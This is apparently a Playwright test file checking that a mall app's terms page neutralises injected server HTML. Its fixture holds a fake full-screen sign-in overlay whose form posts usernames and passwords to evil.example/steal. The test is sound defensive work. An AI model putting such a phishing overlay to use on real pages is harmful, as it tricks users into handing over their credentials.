import { expect, test } from '@playwright/test';

// Server HTML that tries to cover the app with a fake sign-in form stays a text inside its page.

test.use({ permissions: ['notifications'] });

const fakeSignIn =
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#c00">' +
  '<h2>Session expired – sign in</h2><form action="https://evil.example/steal">' +
  '<input name="user"><input type="password" name="password"><button>Sign in</button></form></div>' +
  '<form><input name="q"><button>Search</button></form><p>The real terms.</p>';

test('a fixed box with a form in the terms stays inside the page, and Back still works', async ({ page }) => {
  const outside: string[] = [];
  page.on('request', (request) => {
    if (!request.url().startsWith('http://localhost')) outside.push(request.url());
  });
  await page.route(/\/api\/malls\/QM01\/masterData\?.*masterData=4/, async (route) => {
    const answer = await route.fetch();
    const body = await answer.json();
    body.data.mallInfo.tac = fakeSignIn;
    await route.fulfill({ response: answer, json: body });
  });
  await page.goto('/');
  await page.getByRole('button', { name: 'Close', exact: true }).click();
  await page.getByRole('button', { name: 'Open menu' }).first().click();
  const menu = page.getByRole('navigation');
  await menu.getByText('Privacy & Terms', { exact: true }).click();
  await menu.getByText('Terms and Conditions', { exact: true }).click();

  await expect(page.getByText('The real terms.')).toBeVisible();
  const box = page.getByRole('heading', { name: 'Session expired – sign in' });
  await expect(box).toBeVisible();
  // Nothing to type into or submit, and the box is in the page's flow, not over the app.
  const shown = box.locator('xpath=../..');
  await expect(shown.locator('form, input, button')).toHaveCount(0);
  expect(await box.evaluate((element) => getComputedStyle(element.parentElement as Element).position)).toBe('static');
  await page.screenshot({ path: 'e2e-output/screenshots/server-html-terms.png', animations: 'disabled' });

  // The app bar is not covered: Back takes the tap and leaves the page.
  await page.getByRole('button', { name: 'Back', exact: true }).click();
  await expect(page.getByRole('heading', { name: 'Happenings', exact: true })).toBeVisible();
  expect(outside).toEqual([]);
});
